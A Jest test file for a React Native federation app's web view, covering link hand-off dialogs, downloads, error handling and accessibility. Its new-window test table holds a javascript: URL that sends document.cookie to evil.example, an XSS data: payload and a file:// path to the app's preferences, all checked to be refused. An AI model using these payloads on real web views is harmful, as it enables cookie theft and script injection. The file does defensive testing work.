import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import { AccessibilityInfo, Platform } from 'react-native';

import { consoleLines } from '../../test/console-capture';
import { deferred } from '../../test/deferred';
import { backHandlerFake } from '../../test/fakes/back-handler';
import { contrast } from '../../test/contrast';
import { launcherFake } from '../../test/fakes/launcher';
import { fileShareFake } from '../../test/fakes/file-share';
import { webFrameFake } from '../../test/fakes/web-frame';
import { renderApp, renderLoggedInHome } from '../../test/render';
import { standIn } from '../../test/stand-in';

import { homeUrl } from '@/config/settings';
import { showMessageBar } from '@/ui/message-bars';

/** The home screen of a logged-in user (so no login screen is pushed over it). */
const renderHome = () => renderLoggedInHome();

const pressBack = () =>
  act(async () => {
    backHandlerFake.pressBack();
  });

/** A link tap in the page; true when the navigation proceeds. */
function tap(address: string): boolean {
  let proceeds = false;
  act(() => {
    proceeds = webFrameFake.tapLink(address);
  });
  return proceeds;
}

const DOWNLOAD = '¿Desea descargar este archivo? Se abrirá el navegador';
const CHAT = '¿Desea enviar un whatsapp?';

// Every dialog's message, the ones beneath the dialog on top included (a screen reader sees only
// the top one: each dialog is modal).
function openMessages() {
  return screen
    .queryAllByText(/^¿Desea (descargar este archivo|enviar un whatsapp)/, {
      includeHiddenElements: true,
    })
    .map((node) => node.props.children);
}

/** The Paper button drawn for a dialog's button label, with the props it was given. */
function dialogButton(label: string) {
  let node = screen.getAllByText(label).at(-1)!.parent;
  while (node && !('buttonColor' in node.props)) node = node.parent;
  return node!;
}

// Every hand-off dialog, by what raises it: its message, "Cancelar" then its green button, and
// what the phone receives once that is pressed (nothing, with one line, for an address the
// rules refuse). A mailto: or tel: link of the page is refused by the web view and handed over
// exactly, with its two log lines; the dialog closes.

describe('the home screen links', () => {
  it('"Cancelar" closes the dialog and launches nothing; the download keeps loading', async () => {
    await renderHome();
    const address = `${homeUrl}descargas/?wpdmdl=123`;
    expect(tap(address)).toBe(true);
    expect(screen.getByText(DOWNLOAD)).toBeTruthy();
    fireEvent.press(screen.getByText('Cancelar'));
    await waitFor(() => expect(screen.queryByText('Descargar')).toBeNull());
    expect(launcherFake.launched).toEqual([]);
    expect(consoleLines).toContain(address);
  });

  it('on Android a download address stops in the app and is fetched once, after "Descargar"', async () => {
    const os = jest.replaceProperty(Platform, 'OS', 'android');
    try {
      await renderHome();
      const address = `${homeUrl}descargas/?wpdmdl=123`;
      expect(tap(address)).toBe(false);
      expect(consoleLines).toContain(address);
      fireEvent.press(screen.getAllByText('Descargar').at(-1)!);
      await waitFor(() =>
        expect(launcherFake.launched).toEqual([{ address, how: 'general', sheet: true }]),
      );
    } finally {
      os.restore();
    }
  });

  it('an address with the download marker and the chat host raises two dialogs, chat on top', async () => {
    await renderHome();
    const address = 'https://api.whatsapp.com/send?doc=wpdmdl';
    tap(address);
    expect(openMessages()).toEqual([DOWNLOAD, CHAT]);
    fireEvent.press(screen.getAllByText('Abrir').at(-1)!);
    await waitFor(() => expect(openMessages()).toEqual([DOWNLOAD]));
    expect(launcherFake.launched).toEqual([{ address, how: 'general', sheet: true }]);
  });

  // What a new-window request does, by its address: a dialog, a load in this view, or nothing.
  it.each([
    ['javascript:', 'javascript:fetch("//evil.example/?c="+document.cookie)', 'nothing'],
    ['data:', 'data:text/html,<script>alert(1)</script>', 'nothing'],
    ['file:', 'file:///data/data/es.fngimnasia.veltaonline/shared_prefs/x.xml', 'nothing'],
    ['about:blank', 'about:blank', 'nothing'],
    ['intent:', 'intent://pay#Intent;scheme=otherapp;end', 'nothing'],
    ['relative', '/KestroApp/eventos.html', 'nothing'],
    ['mailto:', 'mailto:info@fngimnasia.es', '¿Desea enviar un correo?'],
    ['tel:', 'tel:+34985000000', '¿Realmente desea llamar?'],
    ['http:', 'http://fngimnasia.es/eventos', 'load'],
    ['https:', 'https://fngimnasia.es/eventos', 'load'],
  ])('a new-window request for a %s address: %s', async (_case, address, outcome) => {
    await renderHome();
    act(() => webFrameFake.current.props.onOpenWindow(address));
    const frame = webFrameFake.current;
    if (outcome === 'load') {
      expect(frame.loads).toEqual([address]);
    } else {
      expect(frame.loads).toEqual([]);
    }
    if (outcome === 'nothing') {
      expect(consoleLines.filter((line) => line.startsWith('A new window'))).toHaveLength(1);
      expect(screen.queryByText(/^¿/)).toBeNull();
    } else if (outcome !== 'load') {
      expect(screen.getByText(outcome)).toBeTruthy();
    }
    expect(launcherFake.launched).toEqual([]);
    expect(webFrameFake.mounts).toBe(1);
  });

  it('a new-window link goes through the same rule and loads in the same view', async () => {
    await renderHome();
    act(() => webFrameFake.current.props.onOpenWindow('mailto:info@fngimnasia.es'));
    expect(screen.getByText('Email')).toBeTruthy();
    fireEvent.press(screen.getByText('Cancelar'));
    act(() => webFrameFake.current.props.onOpenWindow(`${homeUrl}eventos.html`));
    expect(webFrameFake.current.loads).toEqual([`${homeUrl}eventos.html`]);
    expect(webFrameFake.mounts).toBe(1);
  });

  it('shows its own error view with "Reintentar", which loads the address that failed', async () => {
    await renderHome();
    tap(`${homeUrl}noticias.html`);
    // iOS reports the failure with the address still showing, not the one that failed.
    act(() => webFrameFake.current.props.onLoadError({ url: homeUrl, code: -1004 }));
    expect(screen.getByText('No se ha podido cargar la página')).toBeTruthy();
    fireEvent.press(screen.getByText('Reintentar'));
    expect(webFrameFake.current.loads).toEqual([`${homeUrl}noticias.html`]);
    expect(webFrameFake.current.reloads).toBe(0);
    expect(screen.queryByText('No se ha podido cargar la página')).toBeNull();
  });
});

describe('hand-off dialogs', () => {
  const DIALOGS = {
    'e-mail': { message: '¿Desea enviar un correo?', action: 'Abrir', title: 'Email' },
    call: { message: '¿Realmente desea llamar?', action: 'Llamar', title: 'Llamada' },
    download: { message: DOWNLOAD, action: 'Descargar', title: 'Descargar' },
    chat: { message: CHAT, action: 'Abrir', title: 'Whatsapp' },
  };
  type Hands = { address: string; how: string; sheet: boolean } | null | 'unchecked';
  const general = (address: string) => ({ address, how: 'general', sheet: false });
  const sheet = (address: string) => ({ address, how: 'general', sheet: true });
  // The app bar's own button, in place of a link of the page.
  const APP_BAR = 'the app bar\'s "Llamar"';
  const [mail, phone] = ['mailto:info@fngimnasia.es', 'tel:+34985000000'];
  const file = 'https://fngimnasia.es/descargas/?wpdmdl=123';
  const whatsapp = 'https://api.whatsapp.com/send?phone=34600000000';
  // By what raises the dialog: the dialog, what a confirmation hands over, whether the web view's
  // link is refused (and handed over exactly, with its two lines).
  it.each<[string, keyof typeof DIALOGS, Hands, boolean]>([
    [mail, 'e-mail', general(mail), true],
    ['otherapp://pay?x=mailto:', 'e-mail', null, false],
    ['https://evil.example/?to=mailto:a@b', 'e-mail', null, false],
    [phone, 'call', general(phone), true],
    ['sms:+34600?body=tel:1', 'call', null, false],
    [file, 'download', sheet(file), false],
    // The stand-in's own page, named by its path (its port is each run's own).
    ['/KestroApp/descargas/?wpdmdl=123', 'download', 'unchecked', false],
    ['otherapp://get?wpdmdl=1', 'download', null, false],
    [whatsapp, 'chat', sheet(whatsapp), false],
    ['whatsapp://send?host=api.whatsapp.com', 'chat', null, false],
    [APP_BAR, 'call', 'unchecked', false],
  ])('%s raises the %s dialog', async (raiser, kind, hands, refused) => {
    const { message, action, title } = DIALOGS[kind];
    await renderHome();
    if (raiser === APP_BAR) fireEvent.press(screen.getByLabelText('Llamar'));
    else {
      const proceeds = tap(raiser.startsWith('/') ? new URL(raiser, homeUrl).href : raiser);
      if (refused) expect(proceeds).toBe(false);
    }
    // The download dialog's title is its button's word too.
    expect(screen.getAllByText(title)).toHaveLength(title === action ? 2 : 1);
    expect(screen.getByText(message)).toBeTruthy();
    const buttons = screen
      .getAllByRole('button')
      .map((b) => within(b).queryByText(/.+/)?.props.children);
    expect(buttons.slice(-2)).toEqual(['Cancelar', action]);
    const confirm = dialogButton(action);
    expect(confirm.props).toMatchObject({ mode: 'contained', buttonColor: '#4CAF50' });
    expect(contrast(confirm.props.textColor, '#4CAF50')).toBeGreaterThanOrEqual(4.5);
    expect(dialogButton('Cancelar').props.mode).toBe('text');
    if (hands === 'unchecked') return;
    expect(launcherFake.launched).toEqual([]);
    fireEvent.press(screen.getAllByText(action).at(-1)!);
    if (hands === null) {
      await waitFor(() =>
        expect(consoleLines.some((line) => line.startsWith('Not launched:'))).toBe(true),
      );
      expect(launcherFake.launched).toEqual([]);
      expect(consoleLines.filter((line) => line.startsWith('Not launched:'))).toHaveLength(1);
      return;
    }
    await waitFor(() => expect(launcherFake.launched).toEqual([hands]));
    if (refused) {
      // The hand-off's two lines, together (the restore's own lines may come in between others).
      const rule = consoleLines.lastIndexOf('-----------');
      expect(consoleLines.slice(rule, rule + 2)).toEqual(['-----------', raiser]);
      expect(screen.queryByText(title)).toBeNull();
    }
  });

  const EMAIL = '¿Desea enviar un correo?';

  it('a page that asks 100 times raises one dialog; once it is closed, the next raises one', async () => {
    await renderHome();
    for (let i = 0; i < 100; i++) expect(tap(`mailto:info${i}@fngimnasia.es`)).toBe(false);
    expect(screen.getAllByText(EMAIL)).toHaveLength(1);
    expect(
      consoleLines.filter(
        (line) => line === 'A hand-off dialog is already open: another one was not shown',
      ),
    ).toHaveLength(99);
    fireEvent.press(screen.getByText('Cancelar'));
    await waitFor(() => expect(screen.queryByText(EMAIL)).toBeNull());
    expect(launcherFake.launched).toEqual([]);
    expect(tap('mailto:otra@fngimnasia.es')).toBe(false);
    expect(screen.getAllByText(EMAIL)).toHaveLength(1);
  });

  it('a dialog is modal for a screen reader, which starts on it; its backdrop is no control', async () => {
    const focus = jest.spyOn(AccessibilityInfo, 'sendAccessibilityEvent');
    await renderHome();
    tap('tel:+34985000000');
    expect(screen.getByTestId('dialog').props).toMatchObject({
      role: 'dialog',
      'aria-modal': true,
      'aria-label': 'Llamada',
      accessibilityViewIsModal: true,
    });
    await waitFor(() => expect(focus).toHaveBeenCalledWith(expect.anything(), 'focus'));
    expect(screen.queryByLabelText('Close modal', { includeHiddenElements: true })).toBeNull();
    expect(
      screen.getByTestId('dialog-backdrop', { includeHiddenElements: true }).props,
    ).toMatchObject({ 'aria-hidden': true, importantForAccessibility: 'no-hide-descendants' });
    // The screens beneath are left alone while it is open: iOS's modal flag reaches only the
    // dialog's own siblings, and Android has none.
    const behind = { includeHiddenElements: true };
    const screensHidden = () =>
      [screen.getByTestId('base-home', behind), screen.getByTestId('navigator-layer', behind)].map(
        (view) => view.props['aria-hidden'] === true,
      );
    expect(screensHidden()).toEqual([true, true]);
    fireEvent.press(screen.getByText('Cancelar'));
    await waitFor(() => expect(screensHidden()).toEqual([false, false]));
    focus.mockRestore();
  });

  it.each([
    ['the call dialog to "Llamar"', 'Llamar', () => fireEvent.press(screen.getByText('Cancelar'))],
    ['the drawer to "Menú"', 'Menú', () => fireEvent.press(screen.getByLabelText('Cerrar menú'))],
  ])(
    "closed, %s gives a phone's screen reader back to the button that opened it",
    async (_case, opener, close) => {
      const focus = jest.spyOn(AccessibilityInfo, 'sendAccessibilityEvent');
      try {
        await renderHome();
        await screen.findByTestId('side-drawer-layer');
        fireEvent.press(screen.getByLabelText(opener, { exact: true }));
        await waitFor(() => expect(focus).toHaveBeenCalledTimes(1));
        close();
        await waitFor(() => expect(focus).toHaveBeenCalledTimes(2));
        const [host, kind] = focus.mock.calls[1] as unknown as [{ props: object }, string];
        expect([host.props, kind]).toEqual([
          expect.objectContaining({ accessibilityLabel: opener }),
          'focus',
        ]);
      } finally {
        focus.mockRestore();
      }
    },
  );

  it('a dialog raised by a link of the page gives no focus to a bar button when it closes', async () => {
    const focus = jest.spyOn(AccessibilityInfo, 'sendAccessibilityEvent');
    try {
      await renderHome();
      // The drawer took the press of "Menú": the dialog of a link later is none of its doing.
      fireEvent.press(screen.getByLabelText('Menú', { exact: true }));
      await waitFor(() => expect(focus).toHaveBeenCalledTimes(1));
      fireEvent.press(screen.getByLabelText('Cerrar menú'));
      await waitFor(() => expect(focus).toHaveBeenCalledTimes(2));
      tap('tel:+34985000000');
      await waitFor(() => expect(focus).toHaveBeenCalledTimes(3));
      fireEvent.press(screen.getByText('Cancelar'));
      await waitFor(() => expect(screen.queryByText('Cancelar')).toBeNull());
      expect(focus).toHaveBeenCalledTimes(3);
    } finally {
      focus.mockRestore();
    }
  });

  it('a dialog closed by a tap outside lets the next one through', async () => {
    await renderHome();
    tap('tel:+34985000000');
    expect(screen.getByText('¿Realmente desea llamar?')).toBeTruthy();
    // A tap outside closes the dialog without a button.
    fireEvent.press(screen.getByTestId('dialog-backdrop', { includeHiddenElements: true }));
    await waitFor(() => expect(screen.queryByText('¿Realmente desea llamar?')).toBeNull());
    tap('mailto:info@fngimnasia.es');
    expect(screen.getByText(EMAIL)).toBeTruthy();
  });

  it('while the call dialog is open, a link asks for no second dialog', async () => {
    await renderHome();
    fireEvent.press(screen.getByLabelText('Llamar'));
    expect(tap('mailto:info@fngimnasia.es')).toBe(false);
    expect(screen.queryByText(EMAIL)).toBeNull();
    expect(screen.getByText('¿Realmente desea llamar?')).toBeTruthy();
  });

  it('a mailto: link inside an embedded frame of the site raises its dialog', async () => {
    await renderHome();
    act(() => void webFrameFake.tapLink('mailto:info@fngimnasia.es', false));
    expect(screen.getByText(EMAIL)).toBeTruthy();
  });

  it('a home screen under the login screen refuses the link and raises no dialog', async () => {
    const app = await renderHome();
    act(() => app.navigation.navigate('LoginWidget'));
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage', 'LoginWidget']));
    expect(tap('mailto:info@fngimnasia.es')).toBe(false);
    expect(tap(`${homeUrl}descargas/?wpdmdl=7`)).toBe(Platform.OS !== 'android');
    expect(screen.queryByText(EMAIL)).toBeNull();
    expect(screen.queryByText(DOWNLOAD)).toBeNull();
    expect(consoleLines).toContain('The home screen is not on top: no email dialog');
  });
});

describe('the page-load progress bar', () => {
  const bar = () => screen.queryByTestId('page-progress', { includeHiddenElements: true });

  it.each([
    ['its end event', (send: (v: number | null) => void) => send(null)],
    ['progress 1', (send: (v: number | null) => void) => send(1)],
  ])('ends at %s and stays hidden after a late progress event', async (_case, end) => {
    await renderHome();
    const send = (value: number | null) => act(() => webFrameFake.current.props.onProgress(value));
    tap(`${homeUrl}noticias.html`);
    send(0.4);
    expect(bar()).not.toBeNull();
    end(send);
    expect(bar()).toBeNull();
    send(0.9);
    expect(bar()).toBeNull();
    // The next load shows it again.
    tap(`${homeUrl}eventos.html`);
    send(0.2);
    expect(bar()).not.toBeNull();
  });
});

// A failure is judged by the address the app let through (the navigation it allowed, or the load
// that started), whatever the platform reports: iOS the page still showing ("" before the first),
// Android the failing address.
describe.each([
  ['iOS', (_address: string) => homeUrl],
  ['Android', (address: string) => address],
])('a failed load as %s reports it', (_platform, reported) => {
  // Rows: the case, whether the error view covers the page, the address, the failure. The names
  // hold no address: the stand-in's port changes from run to run.
  it.each([
    ['an unreachable page', true, `${homeUrl}noticias.html`, { code: -2 }],
    ['a page whose host is unknown', true, 'https://sinservidor.example/', { code: -6 }],
    ['an sms: navigation', false, 'sms:+34600000000', { code: -10 }],
    ['an upper-case TEL: navigation', false, 'TEL:985000000', { code: -1002 }],
    ['an app link a chat page redirects to', false, 'whatsapp://send?phone=1', { code: -1002 }],
    [
      'an unknown scheme reported by name',
      false,
      `${homeUrl}x`,
      { description: 'net::ERR_UNKNOWN_URL_SCHEME' },
    ],
    ['a cancelled load (iOS -999)', false, `${homeUrl}x`, { code: -999 }],
    ['an interrupted frame load (WebKit 102)', false, `${homeUrl}x`, { code: 102 }],
    ['a page of a scheme Android does not support (-10)', false, `${homeUrl}x`, { code: -10 }],
    ['an aborted load', false, `${homeUrl}x`, { code: -3, description: 'net::ERR_ABORTED' }],
  ])('%s: error view shown %s', async (_case, covers, address, failure) => {
    await renderHome();
    tap(address);
    act(() => webFrameFake.current.props.onLoadError({ url: reported(address), ...failure }));
    expect(screen.queryByText('No se ha podido cargar la página') !== null).toBe(covers);
    if (!covers) {
      expect(consoleLines.filter((line) => line.startsWith('A load failed'))).toHaveLength(1);
    }
  });

  it('a sub-frame whose page cannot load leaves the page', async () => {
    await renderHome();
    act(() => void webFrameFake.tapLink('https://ads.example/frame', false));
    act(() =>
      webFrameFake.current.props.onLoadError({
        url: reported('https://ads.example/frame'),
        code: -2,
        mainFrame: false,
      }),
    );
    expect(screen.queryByText('No se ha podido cargar la página')).toBeNull();
  });
});

describe('the back action on the home screen', () => {
  // The back button is Android's.
  beforeEach(() => void jest.replaceProperty(Platform, 'OS', 'android'));

  it('goes back in the web history without a dialog', async () => {
    await renderHome();
    tap(`${homeUrl}noticias.html`);
    await pressBack();
    expect(webFrameFake.current.history).toEqual([homeUrl]);
    expect(screen.queryByText('¿Quieres salir de la App? ')).toBeNull();
  });

  it('without history asks; "No" starts the web view again at the home page', async () => {
    await renderHome();
    await pressBack();
    expect(screen.getByText('¿Quieres salir de la App? ')).toBeTruthy();
    fireEvent.press(screen.getByText('No'));
    await waitFor(() => expect(webFrameFake.mounts).toBe(2));
    expect(webFrameFake.current.history).toEqual([homeUrl]);
    expect(backHandlerFake.exits).toBe(0);
  });

  it('"Sí" leaves the app', async () => {
    await renderHome();
    await pressBack();
    fireEvent.press(screen.getByText('Sí'));
    await waitFor(() => expect(backHandlerFake.exits).toBe(1));
  });

  it('a back action while the exit dialog is open closes it and the app stays', async () => {
    await renderHome();
    await pressBack();
    await pressBack();
    await waitFor(() => expect(screen.queryByText('¿Quieres salir de la App? ')).toBeNull());
    expect(backHandlerFake.exits).toBe(0);
    expect(webFrameFake.mounts).toBe(1);
  });

  it('reaches a pushed home screen too', async () => {
    const app = await renderHome();
    act(() => app.navigation.dispatch({ type: 'PUSH', payload: { name: 'MyHomePage' } }));
    await waitFor(() => expect(webFrameFake.mounts).toBe(2));
    await pressBack();
    expect(screen.getByText('¿Quieres salir de la App? ')).toBeTruthy();
  });
});

describe('the app bar', () => {
  it('the logo loads the home page in the same web view, keeping its history', async () => {
    await renderHome();
    tap(`${homeUrl}noticias.html`);
    fireEvent.press(screen.getByLabelText('Portada'));
    expect(webFrameFake.current.loads).toEqual([homeUrl]);
    expect(webFrameFake.current.history).toEqual([homeUrl, `${homeUrl}noticias.html`, homeUrl]);
    expect(webFrameFake.mounts).toBe(1);
  });

  it('the bell opens the notifications screen, logged in or not', async () => {
    const app = renderApp();
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage', 'LoginWidget']));
    act(() => app.navigation.goBack());
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage']));
    fireEvent.press(screen.getByLabelText('Notificaciones'));
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage', 'NotificationsView']));
    expect(await screen.findByText('No hay notificaciones')).toBeTruthy();
  });

  it('"Cancelar" in the call dialog dials nothing', async () => {
    await renderHome();
    fireEvent.press(screen.getByLabelText('Llamar'));
    fireEvent.press(screen.getByText('Cancelar'));
    await waitFor(() => expect(screen.queryByText('Llamada')).toBeNull());
    await standIn().quiet();
    expect(launcherFake.launched).toEqual([]);
    expect(launcherFake.canOpenAsked).toEqual([]);
  });

  it('"Llamar" dials the federation’s own number (the default: no setting names one) after its dialog', async () => {
    await renderHome();
    fireEvent.press(screen.getByLabelText('Llamar'));
    expect(screen.getByText('Llamada')).toBeTruthy();
    fireEvent.press(screen.getByText('Llamar'));
    await waitFor(() =>
      expect(launcherFake.launched).toEqual([
        { address: 'tel:985000000', how: 'default', sheet: false },
      ]),
    );
    expect(launcherFake.canOpenAsked).toEqual(['tel:985000000']);
  });

  it('a phone that cannot call shows nothing more after "Llamar"', async () => {
    launcherFake.canOpenAnswer = false;
    await renderHome();
    fireEvent.press(screen.getByLabelText('Llamar'));
    fireEvent.press(screen.getByText('Llamar'));
    await waitFor(() =>
      expect(consoleLines).toContain(
        'Unhandled asynchronous failure: Error: No se ha podido llamar',
      ),
    );
    expect(launcherFake.launched).toEqual([]);
    expect(screen.queryByText('Llamada')).toBeNull();
  });
});

describe('a file the site offers, on iOS', () => {
  it.each([
    ['is fetched and offered through the share sheet', false, 'Descargando el archivo…'],
    [
      'that cannot be fetched says so',
      true,
      'No se ha podido descargar el archivo. Inténtalo de nuevo.',
    ],
  ])('%s', async (_case, fails, text) => {
    await renderHome();
    fileShareFake.fail = fails;
    const address = `${homeUrl}documentos/reglamento-2027.docx`;
    act(() => webFrameFake.current.props.onDownload?.(address, true));
    expect(await screen.findByText(text)).toBeTruthy();
    await waitFor(() => expect(fileShareFake.shared).toEqual(fails ? [] : [address]));
  });

  it('a "wpdmdl" link asks once, through its dialog: its reply is not also shared', async () => {
    await renderHome();
    expect(tap(`${homeUrl}descargas/?wpdmdl=123`)).toBe(true);
    expect(screen.getByText(DOWNLOAD)).toBeTruthy();
    // The reply is the file, at the address the link redirected to.
    act(() =>
      webFrameFake.current.props.onDownload?.(`${homeUrl}uploads/calendario-2027.pdf`, true),
    );
    await waitFor(() =>
      expect(consoleLines).toContain(
        'A download that its dialog hands to the browser was not fetched',
      ),
    );
    expect(screen.queryByText('Descargando el archivo…')).toBeNull();
    expect(fileShareFake.shared).toEqual([]);
    expect(consoleLines).toContain(
      'A download that its dialog hands to the browser was not fetched',
    );
    // The next page's file is offered again.
    fireEvent.press(screen.getByText('Cancelar'));
    tap(`${homeUrl}documentos/`);
    act(() => webFrameFake.current.props.onDownload?.(`${homeUrl}documentos/acta.docx`, true));
    await waitFor(() => expect(fileShareFake.shared).toEqual([`${homeUrl}documentos/acta.docx`]));
  });

  it.each([
    ['an e-mail address', 'mailto:secretaria@fngimnasia.es', 'mailto:'],
    ['a page the chat dialog stands for', 'https://api.whatsapp.com/send?phone=34', 'https:'],
    ['a download marker', 'https://otro.example/f?wpdmdl=9', 'https:'],
    ['a file of the phone', 'file:///var/mobile/secreto.txt', 'file:'],
  ])('a download of %s is not fetched, with one line', async (_case, address, scheme) => {
    await renderHome();
    act(() => webFrameFake.current.props.onDownload?.(address, true));
    await waitFor(() =>
      expect(consoleLines).toContain(
        `A download of a ${scheme} address the rules stop was not fetched`,
      ),
    );
    expect(screen.queryByText('Descargando el archivo…')).toBeNull();
    expect(fileShareFake.shared).toEqual([]);
    expect(consoleLines).toContain(
      `A download of a ${scheme} address the rules stop was not fetched`,
    );
  });

  it.each([
    ['ios', true],
    ['android', false],
  ] as const)('a PDF the page shows on %s: a bar offers to share it (%s)', async (os, offered) => {
    // Set for this test only: a replaced property stays replaced for the tests after it.
    const platform = jest.replaceProperty(Platform, 'OS', os);
    try {
      await renderHome();
      const address = `${homeUrl}documentos/normativa-2027.pdf`;
      tap(address);
      if (!offered) {
        // The page start has been handled and nothing it asked for is under way.
        await standIn().quiet();
        expect(screen.queryByText('Documento PDF')).toBeNull();
        return;
      }
      expect(await screen.findByText('Documento PDF')).toBeTruthy();
      fireEvent.press(screen.getByText('Compartir'));
      await waitFor(() => expect(fileShareFake.shared).toEqual([address]));
    } finally {
      platform.restore();
    }
  });

  // A frame of another host inside a page raised the share sheet with its file, untapped.
  it('a file of a frame inside the page is not fetched, with one line', async () => {
    await renderHome();
    act(() =>
      webFrameFake.current.props.onDownload?.('https://anuncios.example/oferta.zip', false),
    );
    await waitFor(() =>
      expect(consoleLines).toContain(
        'A download of a frame inside the page was not fetched (https:)',
      ),
    );
    expect(screen.queryByText('Descargando el archivo…')).toBeNull();
    expect(fileShareFake.shared).toEqual([]);
    expect(consoleLines).toContain(
      'A download of a frame inside the page was not fetched (https:)',
    );
  });

  // A download that failed after "Desconectar" showed its failure bar on the login screen.
  it.each([
    ['arrives: it is removed, not offered', false],
    ['fails: the login screen shows no bar of it', true],
  ])('a download under way at a logout that then %s', async (_case, fails) => {
    const app = await renderHome();
    const arrival = deferred<void>();
    fileShareFake.arriving = arrival.promise;
    const address = `${homeUrl}documentos/reglamento-2027.docx`;
    act(() => webFrameFake.current.props.onDownload?.(address, true));
    expect(await screen.findByText('Descargando el archivo…')).toBeTruthy();
    fireEvent.press(screen.getByLabelText('Menú'));
    fireEvent.press(await screen.findByText('Desconectar'));
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage', 'LoginWidget']));
    fileShareFake.fail = fails;
    await act(async () => arrival.resolve());
    await waitFor(() =>
      expect(consoleLines).toContain(
        fails
          ? 'A download could not be shared: Error'
          : 'A download that arrived after a logout was removed',
      ),
    );
    expect(fileShareFake.shared).toEqual([]);
    expect(
      screen.queryByText('No se ha podido descargar el archivo. Inténtalo de nuevo.'),
    ).toBeNull();
  });

  it('goes at a logout, with the rest of the last member', async () => {
    const app = await renderHome();
    fireEvent.press(screen.getByLabelText('Menú'));
    fireEvent.press(await screen.findByText('Desconectar'));
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage', 'LoginWidget']));
    expect(fileShareFake.forgotten).toBe(1);
  });
});

describe('the web view', () => {
  it('a renderer that is gone starts one new web view at the address it last showed', async () => {
    await renderHome();
    tap(`${homeUrl}noticias.html`);
    act(() => webFrameFake.current.props.onRendererGone(`${homeUrl}noticias.html`));
    await waitFor(() => expect(webFrameFake.mounts).toBe(2));
    expect(webFrameFake.current.props.initialUrl).toBe(`${homeUrl}noticias.html`);
    // An address that is no web page starts the new view at the home page.
    act(() => webFrameFake.current.props.onRendererGone('about:blank'));
    await waitFor(() => expect(webFrameFake.mounts).toBe(3));
    expect(webFrameFake.current.props.initialUrl).toBe(homeUrl);
  });

  it('shows a progress bar while a page loads, without drawing the web view again', async () => {
    await renderHome();
    expect(screen.queryByTestId('page-progress')).toBeNull();
    const before = webFrameFake.renders;
    for (const step of [0.1, 0.5, 0.9]) {
      act(() => webFrameFake.current.props.onProgress(step));
      expect(screen.getByTestId('page-progress', { includeHiddenElements: true })).toBeTruthy();
    }
    act(() => webFrameFake.current.props.onProgress(null));
    expect(screen.queryByTestId('page-progress', { includeHiddenElements: true })).toBeNull();
    expect(webFrameFake.renders).toBe(before);
    // Its steps are not announced: the bar is hidden from screen readers.
    act(() => webFrameFake.current.props.onProgress(0.3));
    expect(screen.queryByTestId('page-progress')).toBeNull();
  });

  it('stays mounted through the drawer, a message bar, a dialog, the menu arriving and a push and pop', async () => {
    const app = await renderHome();
    fireEvent.press(screen.getByLabelText('Menú'));
    await screen.findByText('Portada');
    act(() => app.navigation.dispatch({ type: 'PUSH', payload: { name: 'LoginWidget' } }));
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage', 'LoginWidget']));
    act(() => app.navigation.goBack());
    act(() => showMessageBar('Hola'));
    tap('tel:1');
    fireEvent.press(screen.getByText('Cancelar'));
    act(() => app.navigation.dispatch({ type: 'PUSH', payload: { name: 'NotificationsView' } }));
    await screen.findByText('Notificaciones');
    act(() => app.navigation.goBack());
    await waitFor(() => expect(app.routes()).toEqual(['MyHomePage']));
    await standIn().quiet();
    expect(webFrameFake.mounts).toBe(1);
    expect(standIn().requests.length).toBeGreaterThan(0);
  });
});
